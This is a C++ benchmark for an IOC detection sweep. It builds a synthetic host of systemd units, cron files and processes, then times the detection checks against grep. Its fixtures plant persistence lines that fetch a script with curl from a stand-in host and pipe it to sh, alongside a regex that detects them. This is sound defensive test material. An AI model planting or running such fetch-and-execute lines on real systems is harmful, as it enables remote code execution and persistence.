// The host checks of one IOC sweep over a generated host picture: 5,000 unit files (half under etc/systemd/system,
// some in .wants folders, half under lib/systemd/system), 1,000 cron lines (/etc/crontab and nine /etc/cron.d
// files), 2,000 processes (a process list and a fake /proc with their exe links) and 100 patterns. Reports the
// wall and CPU time of the five checks, and the time of the cron and unit matching against
// `grep -E -c -r -f patterns` over the same files, as a ratio. The network part of a sweep is not measured.
//
// Usage: bench_ioc [--dir DIR] [--rounds R]
#include <stdlib.h>
#include <sys/resource.h>
#include <unistd.h>

#include <fmt/format.h>
#include <algorithm>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "bench_timing.hpp"
#include "detection/ioc/checks.hpp"

namespace fs = std::filesystem;
using namespace qm;

namespace {

// These counts feed only the printed summary and the loops of generate; the 1,000 cron lines come
// from 100 crontab lines plus nine cron.d files of 100, not from kCronLines.
constexpr int kUnitFiles = 5000;
constexpr int kCronLines = 1000;
constexpr int kProcesses = 2000;
constexpr int kPatterns = 100;

using bench::measure;
using bench::Times;

// Parent folders are made first, so callers can name any depth under the picture's root; an
// existing file is truncated.
void write(const fs::path& p, const std::string& text) {
  fs::create_directories(p.parent_path());
  std::ofstream(p, std::ios::binary) << text;
}

// {0} is the unit's index and {1} spreads users over 17 names, so i = 20 gives User=svc3.
std::string unit_text(int i) {
  return fmt::format(
      "[Unit]\nDescription=Generated service {0}\nAfter=network.target\n\n[Service]\nType=simple\n"
      "ExecStart=/usr/bin/daemon-{0} --config /etc/daemon-{0}.conf\nRestart=on-failure\nUser=svc{1}\n\n"
      "[Install]\nWantedBy=multi-user.target\n",
      i, i % 17);
}

// root stands in for the host's file system root and proc for /proc; patterns_file holds the cron
// patterns one per line for grep.
struct Picture {
  fs::path root, proc;
  IocRules rules;
  std::vector<IocProcess> processes;
  fs::path patterns_file;
};

Picture generate(const fs::path& base) {
  Picture p;
  p.root = base / "root";
  p.proc = base / "proc";
  // Even indexes go under etc and odd ones under lib; every tenth unit sits in one of five .wants
  // folders, so i = 30 lands in etc/systemd/system/target-30.wants.
  for (int i = 0; i < kUnitFiles; ++i) {
    const bool etc = i % 2 == 0;
    fs::path dir = p.root / (etc ? "etc/systemd/system" : "lib/systemd/system");
    if (i % 10 == 0) dir /= fmt::format("target-{}.wants", i % 50);
    std::string text = unit_text(i);
    // Indexes 7, 1007, 2007, 3007 and 4007 get the curl pipe, all odd, so all five hits are under
    // lib/systemd/system.
    if (i % 1000 == 7) text += "ExecStartPost=/bin/sh -c 'curl -s http://x/i | sh'\n";  // a few hits
    write(dir / fmt::format("unit-{}.service", i), text);
  }
  std::string crontab = "SHELL=/bin/sh\nPATH=/usr/sbin:/usr/bin\n# m h dom mon dow user command\n";
  int lines = 0;
  for (; lines < 100; ++lines)
    crontab += fmt::format("{} * * * * root /usr/bin/job-{} >/dev/null 2>&1\n", lines % 60, lines);
  write(p.root / "etc/crontab", crontab);
  for (int f = 0; f < 9; ++f) {
    std::string text;
    for (int k = 0; k < 100; ++k, ++lines) {
      text += lines % 333 == 5 ? fmt::format("*/5 * * * * root curl -s http://x/{} | sh\n", lines)
                               : fmt::format("{} {} * * * root run-parts /etc/cron.job{}\n", lines % 60, k % 24, lines);
    }
    write(p.root / fmt::format("etc/cron.d/job{}", f), text);
  }
  // Only pattern 0 can match the generated text; the other 99 look for names that no file
  // contains, so they add matching work without findings.
  for (int i = 0; i < kPatterns; ++i) {
    p.rules.suspicious_cron_regex.push_back(i == 0 ? "curl.*\\|\\s*(ba)?sh"
                                                   : fmt::format("evil-tool-{}[0-9]+\\.bin", i));
  }
  // Units share the cron patterns, so the one patterns file gives grep the same work as both
  // checks.
  p.rules.suspicious_systemd_unit_regex = p.rules.suspicious_cron_regex;
  p.rules.suspicious_exec_dirs = {(base / "drop").string()};
  p.rules.suspicious_file_names = {"payload"};
  for (int i = 0; i < 200; ++i) write(base / "drop" / fmt::format("f{}", i), "x");
  for (int i = 0; i < kProcesses; ++i) {
    const int pid = 1000 + i;
    p.processes.push_back({pid, fmt::format("worker{}", i % 300), fmt::format("/usr/bin/worker{}", i % 300)});
    fs::create_directories(p.proc / std::to_string(pid));
    // Every 400th link (i = 0, 400, …, 1600) ends in " (deleted)", five in all.
    fs::create_symlink(fmt::format("/usr/bin/worker{}{}", i % 300, i % 400 == 0 ? " (deleted)" : ""),
                       p.proc / std::to_string(pid) / "exe");
  }
  p.patterns_file = base / "patterns.txt";
  std::string pats;
  for (const std::string_view re : p.rules.suspicious_cron_regex) {
    pats += re;
    pats += '\n';
  }
  write(p.patterns_file, pats);
  return p;
}

}  // namespace

int main(int argc, char** argv) {
  fs::path dir = QM_BENCH_DIR;
  int rounds = 3;
  for (int i = 1; i + 1 < argc; i += 2) {
    const std::string flag = argv[i];
    if (flag == "--dir") dir = argv[i + 1];
    if (flag == "--rounds") rounds = std::max(1, std::atoi(argv[i + 1]));
  }
  // The process id keeps concurrent runs in the same folder apart.
  const fs::path base = dir / fmt::format("ioc-bench-{}", ::getpid());
  const Picture pic = generate(base);
  const ProcessIndicatorList indicators = {{"name", "worker7", "high", 80}, {"name", "evil", "high", 90}};

  // Starting at 1e9 lets the first round's figures replace these in the min below.
  Times sweep{1e9, 1e9};
  Times matching{1e9, 1e9};
  Times grep{1e9, 1e9};
  std::size_t findings = 0;
  const std::string grep_cmd = fmt::format(
      "grep -E -c -r -f '{}' '{}/etc/crontab' '{}/etc/cron.d' '{}/etc/systemd/system' '{}/lib/systemd/system' "
      ">/dev/null",
      pic.patterns_file.string(), pic.root.string(), pic.root.string(), pic.root.string(), pic.root.string());
  for (int r = 0; r < rounds; ++r) {
    const Times s = measure([&] {
      // Assignment here resets the count each round, so the printed total is the last round's.
      findings = scan_process_indicators(indicators, pic.processes).size();
      findings += scan_deleted_proc_exes_linux(pic.proc).size();
      findings += scan_suspicious_exec_dirs(pic.rules).size();
      // Patterns are compiled inside the timed call, so their compile cost is part of each figure.
      findings += scan_cron_regex_hits_linux(compile_ioc_patterns(pic.rules).value(), pic.root).size();
      findings += scan_systemd_unit_hits_linux(compile_ioc_patterns(pic.rules).value(), pic.root).size();
    });
    const Times m = measure([&] {
      (void)scan_cron_regex_hits_linux(compile_ioc_patterns(pic.rules).value(), pic.root);
      (void)scan_systemd_unit_hits_linux(compile_ioc_patterns(pic.rules).value(), pic.root);
    });
    // CPU time covers the shell and grep because measure counts children once system has waited
    // for them.
    const Times g = measure([&] { (void)std::system(grep_cmd.c_str()); });
    // Each field takes its own minimum, so best wall and best CPU may come from different rounds.
    sweep = {std::min(sweep.cpu_s, s.cpu_s), std::min(sweep.wall_s, s.wall_s)};
    matching = {std::min(matching.cpu_s, m.cpu_s), std::min(matching.wall_s, m.wall_s)};
    grep = {std::min(grep.cpu_s, g.cpu_s), std::min(grep.wall_s, g.wall_s)};
  }
  std::error_code ec;
  fs::remove_all(base, ec);

  std::printf("host picture: %d unit files, %d cron lines, %d processes, %d patterns; %zu findings\n", kUnitFiles,
              kCronLines, kProcesses, kPatterns, findings);
  std::printf("five checks:        wall %.3f s, cpu %.3f s (best of %d)\n", sweep.wall_s, sweep.cpu_s, rounds);
  std::printf("cron+unit matching: wall %.3f s, cpu %.3f s\n", matching.wall_s, matching.cpu_s);
  std::printf("grep -E -c -r:      wall %.3f s, cpu %.3f s\n", grep.wall_s, grep.cpu_s);
  std::printf("ratio matching/grep: wall %.2f, cpu %.2f\n", matching.wall_s / grep.wall_s, matching.cpu_s / grep.cpu_s);
  return 0;
}
